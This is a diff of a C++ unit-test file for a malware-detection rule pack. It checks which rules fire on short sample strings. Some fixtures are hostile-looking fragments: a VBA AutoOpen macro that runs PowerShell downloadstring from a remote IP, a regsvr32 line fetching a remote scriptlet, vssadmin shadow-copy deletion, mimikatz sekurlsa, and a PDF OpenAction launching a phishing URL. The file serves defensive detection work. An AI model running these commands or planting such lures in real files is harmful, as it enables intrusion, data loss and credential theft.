@@ -25,8 +25,8 @@ Evaluation evaluate(const core::RulePack& pack, std::string_view name, std::stri
 
 TEST(EmbeddedPack, HeaderAndShape) {
   const core::RulePack pack = embeddedPack();
-  EXPECT_EQ(pack.Version, "2026.11.17.1");
-  EXPECT_EQ(pack.PublishedAt, "2026-11-17T13:55:00Z");
+  EXPECT_EQ(pack.Version, "2026.12.15.1");
+  EXPECT_EQ(pack.PublishedAt, "2026-12-15T12:00:00Z");
   EXPECT_EQ(pack.SignatureAlg, "Ed25519-Corvane-RulePack");
   EXPECT_EQ(pack.RuleCount, 24);
   ASSERT_EQ(pack.Rules.size(), 24u);
@@ -71,17 +71,28 @@ TEST(PackRules, MatchTable) {
        {"CV_YARA_OFFICE_AUTOOPEN_MACRO"}},
       {"word ending on the window's last byte",
        "a.txt",
-       filler.substr(0, kContentWindowBytes - 8) + "AutoOpen",
-       {"CV_YARA_OFFICE_AUTOOPEN_MACRO"}},
-      {"word ending one byte past the window", "a.txt", filler.substr(0, kContentWindowBytes - 7) + "AutoOpen", {}},
-      {"word wholly past the window", "a.txt", filler + "autoopen", {}},
-      {"plain text mentioning a .one file", "notes.txt", "see notes.one", {"CV_YARA_ONE_NOTE_EMBEDDED_SCRIPT"}},
-      {"dotted capital I folds to i", "a.txt", "run M\xC4\xB0MIKATZ now", {"CV_YARA_LSASS_CREDENTIAL_DUMP"}},
+       filler.substr(0, kContentWindowBytes - 23) + "vssadmin delete shadows",
+       {"CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE"}},
+      {"word between the leading and the trailing window", "a.txt", filler + "vssadmin delete shadows" + filler, {}},
+      {"word in the last 64 KiB",
+       "a.txt",
+       filler + filler + "vssadmin delete shadows",
+       {"CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE"}},
+      {"word across the gap between the two windows is not made up",
+       "a.txt",
+       filler.substr(0, kContentWindowBytes - 8) + "vssadmin" + filler + " delete shadows" +
+           std::string(kTailWindowBytes - 15, 'x'),
+       {}},
+      {"plain text mentioning a .one file", "notes.txt", "see notes.one", {}},
+      {"dotted capital I folds to i", "a.txt", "run M\xC4\xB0MIKATZ sekurlsa::", {"CV_YARA_LSASS_CREDENTIAL_DUMP"}},
       {"pattern with a backslash",
        "s.ps1",
-       "C:\\Users\\x\\AppData\\Roaming\\Telegram Desktop\\tdata",
+       "C:\\Users\\x\\AppData\\Roaming\\Telegram Desktop\\tdata and os_crypt",
        {"CV_YARA_BROWSER_TOKEN_STEALER"}},
-      {"pattern with quotes", "doc.xml", "TargetMode=\"External\"", {"CV_YARA_OFFICE_EXTERNAL_TEMPLATE_INJECTION"}},
+      {"pattern with quotes",
+       "doc.xml",
+       "relationships/attachedTemplate TargetMode=\"External\"",
+       {"CV_YARA_OFFICE_EXTERNAL_TEMPLATE_INJECTION"}},
       {"invalid bytes do not stop the search",
        "a.bin",
        "\xFF\xFE\xC0 vssadmin delete shadows /all",
@@ -92,10 +103,108 @@ TEST(PackRules, MatchTable) {
       {"single extension", "invoice.exe", "", {}},
       {"several rules in pack order",
        "x.txt",
-       "mimikatz then powershell -enc then eval(base64_decode",
+       "mimikatz sekurlsa:: then powershell -enc then eval(base64_decode",
        {"CV_YARA_LSASS_CREDENTIAL_DUMP", "CV_YARA_LOTL_POWERSHELL_STAGE", "CV_YARA_WEBSHELL_EXEC_PRIMITIVE"}},
       {"clean text", "readme.txt", "Nothing to see here.", {}},
   };
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.what);
+    EXPECT_EQ(ruleIds(evaluate(pack, c.name, c.data)), c.want);
+  }
+}
+
+// The built-in specimens of the interface, scanned by the host with the embedded pack.
+TEST(EmbeddedPack, BuiltInSpecimensKeepTheirResults) {
+  const std::string eicar = kEicar;
+  const struct {
+    std::string name, payload;
+    std::vector<std::string> want;
+    std::int64_t score;
+  } kCases[] = {
+      {"Q4_Bonus_Schedule_2026.pdf.exe",
+       std::string("MZ\0\0\0\0", 6) +
+           " kernel32.dll!VirtualAllocEx kernel32.dll!WriteProcessMemory kernel32.dll!CreateRemoteThread cmd /c "
+           "powershell -w hidden -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoA",
+       {"CV_YARA_DOUBLE_EXT_OR_RTLO_TRAP", "CV_YARA_PROCESS_INJECTION_IMPORTS", "CV_YARA_LOTL_POWERSHELL_STAGE"},
+       100},
+      {"Vendor_Invoice_Remittance.docm",
+       "PK word/vbaProject.bin\nSub AutoOpen()\n  Document_Open\nEnd Sub\nSub Document_Open()\n"
+       "  Set sh = CreateObject(\"WScript.Shell\")\n"
+       "  sh.Run \"powershell downloadstring('http://203.0.113.7/a.ps1')\"\nEnd Sub\n",
+       {"CV_YARA_OFFICE_AUTOOPEN_MACRO", "CV_YARA_OFFICE_WSCRIPT_SHELL", "CV_YARA_LOTL_POWERSHELL_STAGE"},
+       100},
+      {"Disguised_Contract_HeaderSpoof.pdf",
+       std::string("MZ\0\0\0\0", 6) + "This program cannot be run in DOS mode.\r\n$",
+       {"CV_YARA_MAGIC_EXT_MISMATCH_PE"},
+       85},
+      {"Board_Resolution_Wire_Transfer.pdf",
+       "%PDF-1.7\n1 0 obj\n<< /Type /Catalog /OpenAction << /S /JavaScript "
+       "/JS (app.launchURL('http://xn--bnkofcorvane-9kb.top/login-verify', true);) >> >>\nendobj\n",
+       {"CV_YARA_PDF_ACTIVE_SCRIPT", "CV_YARA_PUNYCODE_PHISHING_LURE"},
+       100},
+      {"eicar_com_verify.com", eicar, {"CV_YARA_EICAR_TEST_SIGNATURE"}, 100},
+      {"Annual_Compliance_Policy_2026.pdf",
+       "%PDF-1.7\n1 0 obj\n<< /Type /Catalog /Pages 2 0 R >>\nendobj\n"
+       "% Annual corporate compliance policy manual for staff review. Plain static text only.\n",
+       {},
+       0},
+  };
+  const core::RulePack pack = embeddedPack();
+  for (const auto& c : kCases) {
+    SCOPED_TRACE(c.name);
+    const Evaluation ev = evaluate(pack, c.name, c.payload);
+    EXPECT_EQ(ruleIds(ev), c.want);
+    EXPECT_EQ(ev.riskScore, c.score);
+  }
+}
+
+// Scopes of the embedded pack: which format a rule reads, and which markers must come together.
+TEST(EmbeddedPack, ScopesAndMarkerCombinations) {
+  const std::string pdfHead = "%PDF-1.5\n";
+  const std::string mz = std::string("MZ\0\0", 4);
+  const struct {
+    const char* what;
+    std::string name, data;
+    std::vector<std::string> want;
+  } kCases[] = {
+      {"PDF markers in HTML", "api.html", "<a href='/javascript'>/OpenAction /Launch</a>", {}},
+      {"LaTeX PDF whose open action sets the view",
+       "paper.pdf",
+       pdfHead + "1 0 obj << /Type /Catalog /OpenAction [3 0 R /Fit] /PageMode /UseOutlines >> endobj\n"
+                 "9 0 obj << /S /JavaScript /JS (app.alert(1)) >> endobj\n",
+       {}},
+      {"PDF open action that runs a launch",
+       "a.pdf",
+       pdfHead + "1 0 obj << /OpenAction 4 0 R >> endobj\n4 0 obj << /S /Launch /F (cmd.exe) >> endobj\n",
+       {"CV_YARA_PDF_LAUNCH_EMBEDDED_ACTION"}},
+      {"OneNote marker in a script", "x.js", "xhr.onerror = self.onecmd; S.One", {}},
+      {"OneNote marker in a OneNote section",
+       "n.one",
+       std::string("\xE4\x52\x5C\x7B\x8C\xD8\xA7\x4D\xAE\xB1\x53\x78\xD0\x29\x96\xD3", 16) + " open.one wscript.exe",
+       {"CV_YARA_ONE_NOTE_EMBEDDED_SCRIPT"}},
+      {"one auto-run word in a script", "menu.js", "dropdown({autoClose: true})", {}},
+      {"two macro markers in a text", "m.bas", "Sub AutoOpen()\nSub AutoClose()", {"CV_YARA_OFFICE_AUTOOPEN_MACRO"}},
+      {"one macro marker in an executable", "x.exe", mz + "document_open vbaproject.bin", {}},
+      {"one data-protection call", "crypt.py", "CryptUnprotectData(blob)", {}},
+      {"data-protection call and browser key",
+       "steal.py",
+       "CryptUnprotectData(os_crypt.encrypted_key)",
+       {"CV_YARA_BROWSER_TOKEN_STEALER"}},
+      {"a memory dump call alone", "dbghelp.txt", "MiniDumpWriteDump", {}},
+      {"two injection names without a PE header", "x.exe", mz + "VirtualAllocEx WriteProcessMemory", {}},
+      {"injection names in a script", "i.ps1", "VirtualAllocEx WriteProcessMemory CreateRemoteThread", {}},
+      {"external relationship alone", "document.xml.rels", "TargetMode=\"External\"", {}},
+      {"external template relationship",
+       "settings.xml.rels",
+       "Type=\"http://x/relationships/attachedTemplate\" TargetMode=\"External\"",
+       {"CV_YARA_OFFICE_EXTERNAL_TEMPLATE_INJECTION"}},
+      {"squiblydoo in a script",
+       "a.bat",
+       "regsvr32 /s /n /u /i:http://x/a.sct scrobj.dll",
+       {"CV_YARA_LOTL_REGSVR32_RUNDLL32"}},
+      {"a DLL naming itself", "scrobj.dll", mz + "scrobj.dll", {}},
+  };
+  const core::RulePack pack = embeddedPack();
   for (const auto& c : kCases) {
     SCOPED_TRACE(c.what);
     EXPECT_EQ(ruleIds(evaluate(pack, c.name, c.data)), c.want);
@@ -107,23 +216,23 @@ TEST(PackRules, NonAsciiLettersFoldToo) {
   // "MIMI" + KELVIN SIGN + "ATZ" folds to "mimikatz"; the same with a Cyrillic "К" does not.
   EXPECT_EQ(ruleIds(evaluate(pack, "a.txt",
                              "MIMI\xE2\x84\xAA"
-                             "ATZ")),
+                             "ATZ lsass.exe")),
             std::vector<std::string>{"CV_YARA_LSASS_CREDENTIAL_DUMP"});
   EXPECT_TRUE(ruleIds(evaluate(pack, "a.txt",
                                "MIMI\xD0\x9A"
-                               "ATZ"))
+                               "ATZ lsass.exe"))
                   .empty());
   // A pack pattern in another script matches its upper-case spelling in the content.
   core::RulePack greek;
-  greek.Rules.push_back({"GREEK", "HIGH", "c", 40, "d", std::vector<std::string>{"\xCE\xA3\xCE\xA9\xCE\xA3"}, {}});
+  greek.Rules.push_back({"GREEK", "HIGH", "c", 40, "d", std::vector<std::string>{"\xCE\xA3\xCE\xA9\xCE\xA3"}, {}, {}});
   EXPECT_EQ(ruleIds(evaluate(greek, "a.txt", "xx\xCF\x83\xCF\x89\xCF\x83yy")), std::vector<std::string>{"GREEK"});
 }
 
 core::RuleDefinition rule(std::string id, std::int64_t score, std::optional<std::vector<std::string>> patterns,
                           std::vector<std::string> suffixes = {}) {
   return core::RuleDefinition{
-      std::move(id),      "HIGH", "Test Category", score, "desc " + std::to_string(score), std::move(patterns),
-      std::move(suffixes)};
+      std::move(id),       "HIGH", "Test Category", score, "desc " + std::to_string(score), std::move(patterns),
+      std::move(suffixes), {}};
 }
 
 TEST(PackRules, BadBytesSearchAsReplacementCharacters) {
@@ -179,7 +288,7 @@ TEST(PackRules, HitAndIndicatorCarryTheRuleTexts) {
 
 TEST(EngineTests, ExtensionMismatchComesFirstWithItsDetail) {
   const core::RulePack pack = embeddedPack();
-  const std::string exe = std::string("MZ\x90\x00", 4) + "This program cannot be run in DOS mode. mimikatz";
+  const std::string exe = std::string("MZ\x90\x00", 4) + "This program cannot be run in DOS mode. mimikatz lsass.exe";
   const Evaluation ev = evaluate(pack, "invoice.pdf", exe);
   ASSERT_EQ(ruleIds(ev), (std::vector<std::string>{"CV_YARA_MAGIC_EXT_MISMATCH_PE", "CV_YARA_LSASS_CREDENTIAL_DUMP"}));
   EXPECT_EQ(ev.hits[0].Description,
@@ -247,10 +356,11 @@ TEST(EngineTests, RandomExecutableRaisesAllThreeKindsInOrder) {
   for (auto& ch : data) ch = static_cast<char>(rng());
   data[0] = 'M';
   data[1] = 'Z';
-  data.replace(100, 8, "autoopen");
+  data.replace(100, 23, "vssadmin delete shadows");
   const Evaluation ev = evaluate(embeddedPack(), "report.docx", data);
-  EXPECT_EQ(ruleIds(ev), (std::vector<std::string>{"CV_YARA_MAGIC_EXT_MISMATCH_PE", "CV_YARA_OFFICE_AUTOOPEN_MACRO",
-                                                   "CV_YARA_HIGH_ENTROPY_PACKED_EXECUTABLE"}));
+  EXPECT_EQ(ruleIds(ev),
+            (std::vector<std::string>{"CV_YARA_MAGIC_EXT_MISMATCH_PE", "CV_YARA_RANSOMWARE_SHADOWCOPY_WIPE",
+                                      "CV_YARA_HIGH_ENTROPY_PACKED_EXECUTABLE"}));
   EXPECT_EQ(ev.riskScore, 100);
 }
 
